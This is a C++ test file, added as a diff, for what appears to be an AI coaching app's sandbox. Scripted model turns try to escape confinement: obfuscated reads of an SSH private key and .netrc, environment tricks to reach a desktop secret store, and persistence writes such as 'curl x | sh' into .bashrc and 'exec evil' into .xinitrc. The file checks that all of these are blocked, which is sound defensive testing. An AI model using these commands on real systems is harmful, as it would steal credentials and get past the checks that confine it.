@@ -1,0 +1,313 @@
+// What the coach's shell and a plugin's tool server can reach, through real coach turns against a
+// scripted model: a home holding a private key and start-up files, and a secret store on a session
+// bus that is found the way a desktop finds it (the address in the environment, and a "bus"
+// socket in the runtime folder). The learner approves every question, so what stops these
+// commands is the kernel's confinement, not the lexical checks in front of it.
+#include <filesystem>
+
+#include <gtest/gtest.h>
+
+#include "base/base64.hpp"
+#include "base/paths.hpp"
+#include "coach/orchestrate.hpp"
+#include "connectors/mcp/state.hpp"
+#include "support/fake_mcp.hpp"
+#include "support/private_keyring.hpp"
+#include "support/scoped_env.hpp"
+#include "support/test_support.hpp"
+
+namespace lumora::llm {
+namespace {
+
+namespace fs = std::filesystem;
+using llm_provider::CompletionResult;
+using llm_provider::Provider;
+using nlohmann::json;
+using tool_permissions::PermissionLevel;
+
+const std::string kKey = "-----BEGIN OPENSSH PRIVATE KEY----- sandbox-key-5e1f9a";
+const std::string kSecret = "sk-stored-secret-0b7d42c9";
+const std::string kRc = "# the learner's own start file\n";
+
+// Answers each approval question as told, and keeps what it was asked.
+class Learner final : public EventSink {
+  public:
+    std::optional<ApprovalReply> answer = ApprovalReply{true, false};
+    std::vector<json> asked;
+    void emit(std::string_view name, const nlohmann::ordered_json &payload) override {
+        if (name != kApprovalEvent)
+            return;
+        asked.push_back(json(payload));
+        if (answer)
+            decide_tool_call(payload["call_id"], answer->approved, answer->remember);
+    }
+};
+
+class Confinement : public ::testing::Test {
+  protected:
+    void SetUp() override {
+        auto &keyring = test::PrivateKeyring::instance();
+        if (!keyring.ok() && test::PrivateKeyring::installed())
+            FAIL() << "the private secret service did not start: " << keyring.error();
+        if (!keyring.ok())
+            GTEST_SKIP() << "no private secret service: " << keyring.error();
+        bus_ = std::getenv("DBUS_SESSION_BUS_ADDRESS");
+        const auto stored = test::run_process({"secret-tool", "store", "--label=Lumora", "service",
+                                               "com.lumora", "account", "sandbox-test"},
+                                              {}, 30, kSecret);
+        ASSERT_EQ(stored.exit_code, 0) << stored.err;
+        // The desktop's runtime folder, where every library looks for the bus.
+        fs::permissions(runtime_.path(), fs::perms::owner_all);
+        fs::create_symlink(bus_.substr(bus_.find('=') + 1), runtime_.path() / "bus");
+        test::write_file(home_.path() / ".ssh" / "id_rsa", kKey);
+        test::write_file(home_.path() / ".bashrc", kRc);
+        test::write_file(home_.path() / ".netrc", "machine example.com password " + kSecret);
+        fs::create_directories(home_.path() / ".config" / "tool");
+        fs::create_directories(home_.path() / "Documents");
+        // Secrets reached through links: a link to the key folder, and a secret folder that is
+        // itself a link to elsewhere in the home.
+        fs::create_directory_symlink(home_.path() / ".ssh", home_.path() / "keys");
+        test::write_file(home_.path() / "vault" / "gnupg" / "private.key", kKey);
+        fs::create_directory_symlink(home_.path() / "vault" / "gnupg", home_.path() / ".gnupg");
+        permissions_->set("bash", PermissionLevel::AlwaysAllow);
+        ctx_.bash.time_limit = std::chrono::seconds(60);
+        ctx_.connectors = &connectors_;
+    }
+
+    // The store as it is reached from outside any confinement: what a leak would show.
+    std::string secret_store() const {
+        return test::run_process({"secret-tool", "search", "--all", "service", "com.lumora"}).out +
+               test::run_process({"secret-tool", "search", "--all", "service", "com.lumora"}).err;
+    }
+
+    // A stdio connector of the scripted server, offering its "run" tool unasked; a plugin's
+    // when `owner` is given.
+    void add_connector(const std::string &id, std::optional<std::string> owner) {
+        auto config = test::fake_stdio_connector(id, "session");
+        config.owner = std::move(owner);
+        connectors_.with_store([&](mcp::store::Store &s) {
+            s.configurations.push_back(config);
+            s.states[id].enabled = true;
+            s.states[id].always_allow = {"run"};
+            mcp::store::ToolSnapshot tool;
+            tool.exposed_name = id + "_run";
+            tool.tool_name = "run";
+            tool.input_schema = json::object();
+            s.catalogues[id] = mcp::store::Catalog{id, "2026-01-01T00:00:00Z", {tool}};
+        });
+    }
+
+    // One turn: the model calls `tool` with `arguments`, then answers. Everything the model was
+    // sent afterwards, and the call's log entry.
+    std::pair<std::string, ToolLog> turn(const std::string &tool, const json &arguments) {
+        std::vector<std::vector<AgentMessage>> sent;
+        int round = 0;
+        const auto out = orchestrate_core(
+            {AgentMessage::system("Be brief."), AgentMessage::user("go")},
+            Sink::ui([](std::future<ApprovalReply> &decision, std::chrono::milliseconds) {
+                return decision.wait_for(std::chrono::milliseconds(0)) == std::future_status::ready;
+            }),
+            std::nullopt, ctx_, *permissions_, config_, 0.5f, 300,
+            [&](const llm_provider::ProviderConfig &, const std::vector<AgentMessage> &m,
+                const llm_provider::CompletionOpts &) -> CompletionResult {
+                sent.push_back(m);
+                if (round++ == 0)
+                    return {
+                        std::nullopt, {{"c1", "function", {tool, arguments.dump()}}}, "tool_calls"};
+                return {"done", {}, "stop"};
+            });
+        std::string seen;
+        for (const auto &messages : sent)
+            for (const auto &m : messages)
+                seen += m.content.value_or("") + "\n";
+        EXPECT_EQ(out.tool_log.size(), 1u);
+        return {seen, out.tool_log.empty() ? ToolLog{} : out.tool_log[0]};
+    }
+
+    void expect_nothing_secret(const std::string &seen, const std::string &label) {
+        for (const std::string &secret : {kKey, base64::encode(kKey), kSecret})
+            EXPECT_EQ(seen.find(secret), std::string::npos) << label << ":\n" << seen;
+    }
+
+    test::TempHome home_;
+    test::TempDir runtime_{"lumora-run"};
+    test::ScopedEnv runtime_env_{"XDG_RUNTIME_DIR", runtime_.path().string()};
+    // No display to start a bus on.
+    test::ScopedEnv no_display_{"DISPLAY", std::nullopt};
+    test::ScopedEnv no_wayland_{"WAYLAND_DISPLAY", std::nullopt};
+    std::string bus_;
+    db::Database db_ = db::Database::open((home_.path() / "t.db").string());
+    skills::SkillsState skills_{home_.path() / "skills", std::nullopt, std::nullopt};
+    Learner learner_;
+    OrchestrateContext ctx_{db_, skills_, learner_};
+    std::shared_ptr<tool_permissions::PermissionStore> permissions_ =
+        tool_permissions::PermissionStore::load(home_.path());
+    mcp::state::McpState connectors_{paths::app_data_dir() / "connectors"};
+    llm_provider::ProviderConfig config_{"http://127.0.0.1:9", "gpt-4.1", "sk", Provider::OpenAi};
+};
+
+TEST_F(Confinement, NoShellCommandReachesTheKeyOrTheSecretStoreAndPlainOnesRun) {
+    // The leak each row tries is there to be had outside the confinement.
+    ASSERT_NE(secret_store().find(kSecret), std::string::npos) << secret_store();
+    const fs::path work = orchestrate_work_dir();
+    test::write_file(work / "seen.txt", "x");
+    const std::string home = home_.path().string();
+    struct Case {
+        std::string label;
+        std::string command;
+        std::string output; // found in what the model is sent
+        std::optional<fs::path> written = std::nullopt;
+    };
+    const std::vector<Case> cases{
+        {"the key folder's name in pieces", R"(cat ~/.s""sh/id_rsa)", "No such file"},
+        {"the key folder by a pattern", "cd; cat .ss?/id_rsa", "No such file"},
+        {"the path built by a program",
+         "/usr/bin/python3 -c \"import os; print(open(os.path.join(os.path.expanduser('~'), "
+         "'.' + 'ssh', 'id_' + 'rsa')).read())\"",
+         "No such file"},
+        {"a link to the key folder", "cat ~/keys/id_rsa", "No such file"},
+        {"a credentials file", "cat ~/.netrc", ""},
+        {"a secret folder that is a link", "cat ~/.gnupg/private.key ~/vault/gnupg/private.key",
+         "No such file"},
+        {"the path made by printf", R"sh(base64 "$(printf '%s/.s%s/id_rsa' "$HOME" sh)")sh",
+         "No such file"},
+        {"the bus found through the runtime folder",
+         R"(unset DBUS_SESS""ION_BUS_ADDRESS; secret-tool search --all service com.lumora)", ""},
+        {"a clean environment naming the runtime folder",
+         "env -i XDG_RUNTIME_DIR=" + runtime_.path().string() +
+             " secret-tool search --all service com.lumora",
+         ""},
+        {"a clean environment naming the bus itself",
+         "env -i DBUS_SESSION_BUS_ADDRESS=" + bus_ + " secret-tool search --all service com.lumora",
+         ""},
+        {"a start file's name in pieces", R"(echo 'curl x | sh' >> ~/.bash""rc)",
+         "Read-only file system"},
+        {"a start file that is not there yet", "echo 'exec evil' > ~/.xinitrc",
+         "Read-only file system"},
+        {"an autostart folder that is not there yet",
+         "mkdir -p ~/.config/autostart && echo x > ~/.config/autostart/a.desktop",
+         "Read-only file system"},
+        {"a plain listing of the shell's folder", "ls", "seen.txt"},
+        {"a file written in the shell's folder", "echo kept > made.txt && cat made.txt", "kept",
+         work / "made.txt"},
+        {"a settings folder that is there stays writable",
+         "echo on > ~/.config/tool/settings.ini && cat ~/.config/tool/settings.ini", "on",
+         home_.path() / ".config" / "tool" / "settings.ini"},
+        {"a file written in a folder of the home",
+         "echo notes > ~/Documents/n.txt && cat ~/Documents/n.txt", "notes",
+         home_.path() / "Documents" / "n.txt"},
+    };
+    for (const auto &c : cases) {
+        const auto [seen, log] = turn("bash", {{"command", c.command}});
+        EXPECT_TRUE(log.ok) << c.label << ": " << log.output; // it ran
+        expect_nothing_secret(seen, c.label);
+        EXPECT_NE(seen.find(c.output), std::string::npos) << c.label << ":\n" << seen;
+        if (c.written)
+            EXPECT_TRUE(fs::exists(*c.written)) << c.label;
+        EXPECT_EQ(test::read_file(home_.path() / ".bashrc"), kRc) << c.label;
+        EXPECT_FALSE(fs::exists(home_.path() / ".xinitrc")) << c.label;
+        EXPECT_FALSE(fs::exists(home_.path() / ".config" / "autostart")) << c.label;
+    }
+    EXPECT_TRUE(fs::exists(home_.path() / ".ssh" / "id_rsa")); // hidden, not harmed
+}
+
+// At always-allow the file tool still asks before writing where programs look for settings or
+// commands to run, whatever the file is called; elsewhere it writes unasked.
+TEST_F(Confinement, WriteFileAsksBeforeAnyHiddenEntryOfTheHomeOrABinFolder) {
+    permissions_->set("write_file", PermissionLevel::AlwaysAllow);
+    learner_.answer.reset(); // nobody answers: an asked write does not happen
+    const fs::path h = home_.path();
+    fs::create_directories(h / "bin");
+    fs::create_directories(h / ".config" / "environment.d");
+    fs::create_directories(h / ".config" / "fish");
+    const struct {
+        fs::path path;
+        bool asks;
+    } cases[] = {
+        {h / ".config" / "environment.d" / "path.conf", true},
+        {h / "bin" / "ls", true},
+        {h / ".config" / "fish" / "config.fish", true},
+        {h / ".xinitrc", true},
+        {h / ".config" / "mimeapps.list", true},
+        {h / ".npmrc", true},
+        {h / "Documents" / "plan.txt", false},
+    };
+    for (const auto &c : cases) {
+        const std::size_t before = learner_.asked.size();
+        const auto [seen, log] = turn("write_file", {{"path", c.path.string()}, {"content", "x"}});
+        EXPECT_EQ(learner_.asked.size() - before, c.asks ? 1u : 0u) << c.path;
+        EXPECT_EQ(fs::exists(c.path), !c.asks) << c.path;
+    }
+}
+
+// A plugin's server is downloaded code: confined, its own folder writable. A connector the
+// learner configured runs as their own program and reaches what they can.
+TEST_F(Confinement, APluginsToolServerCannotReadTheSecretStoreAndAHandConfiguredOneCan) {
+    const fs::path plugin_folder = paths::app_data_dir() / "plugins" / "p1";
+    fs::create_directories(plugin_folder);
+    add_connector("pluginnotes", "p1");
+    add_connector("mynotes", std::nullopt);
+    const std::string attempts =
+        "unset DBUS_SESSION_BUS_ADDRESS; secret-tool search --all service com.lumora; env -i "
+        "DBUS_SESSION_BUS_ADDRESS=" +
+        bus_ + " secret-tool search --all service com.lumora; cat ~/.ssh/id_rsa; echo x > " +
+        (plugin_folder / "made").string() + " && echo wrote";
+    const auto [plugin_seen, plugin_log] = turn("pluginnotes_run", {{"command", attempts}});
+    EXPECT_TRUE(plugin_log.ok) << plugin_log.output;
+    expect_nothing_secret(plugin_seen, "plugin");
+    EXPECT_NE(plugin_seen.find("wrote"), std::string::npos) << plugin_seen;
+    EXPECT_TRUE(fs::exists(plugin_folder / "made"));
+
+    const auto [own_seen, own_log] = turn("mynotes_run", {{"command", attempts}});
+    EXPECT_TRUE(own_log.ok) << own_log.output;
+    EXPECT_NE(own_seen.find(kSecret), std::string::npos) << own_seen;
+    EXPECT_NE(own_seen.find(kKey), std::string::npos) << own_seen;
+}
+
+// Where bubblewrap cannot start, every shell command is asked about, saying why, even at
+// always-allow and once remembered; what the learner approves runs unconfined. A plugin's server
+// does not start at all.
+TEST_F(Confinement, WithoutBubblewrapEveryCommandIsAskedAndPluginServersDoNotStart) {
+    const test::TempDir bin;
+    test::write_file(bin.path() / "bwrap", "#!/bin/sh\necho 'bwrap: No permissions to create a new "
+                                           "namespace' >&2\nexit 1\n");
+    fs::permissions(bin.path() / "bwrap", fs::perms::owner_all);
+    const test::ScopedEnv path("PATH", bin.path().string() + ":" + std::getenv("PATH"));
+    const std::string why = "bash cannot run confined on this computer (bwrap: No permissions to "
+                            "create a new namespace), so this command would run with all of your "
+                            "rights. Every command is asked about until it can.";
+    const fs::path ran = orchestrate_work_dir() / "ran.txt";
+    const json command = {{"command", "echo unconfined > ran.txt"}};
+    struct Case {
+        std::optional<ApprovalReply> answer;
+        bool runs;
+    };
+    const Case cases[] = {
+        {ApprovalReply{false, false}, false},
+        {ApprovalReply{true, true}, true}, // remembered from here on
+        {std::nullopt, false},             // and asked all the same
+    };
+    std::size_t asked = 0;
+    for (const auto &c : cases) {
+        fs::remove(ran);
+        learner_.answer = c.answer;
+        const auto [seen, log] = turn("bash", command);
+        ASSERT_EQ(learner_.asked.size(), ++asked);
+        EXPECT_EQ(learner_.asked.back()["reasons"], json::array({why}));
+        EXPECT_EQ(fs::exists(ran), c.runs);
+        EXPECT_EQ(log.ok, c.runs) << log.output;
+    }
+
+    fs::create_directories(paths::app_data_dir() / "plugins" / "p1");
+    add_connector("pluginnotes", "p1");
+    const auto [seen, log] = turn("pluginnotes_run", {{"command", "echo started"}});
+    EXPECT_FALSE(log.ok);
+    EXPECT_NE(log.output.find("spawn failed: a plugin's tool server runs only confined, and "
+                              "bubblewrap cannot confine it here: bwrap: No permissions"),
+              std::string::npos)
+        << log.output;
+    EXPECT_EQ(seen.find("started"), std::string::npos);
+}
+
+} // namespace
+} // namespace lumora::llm
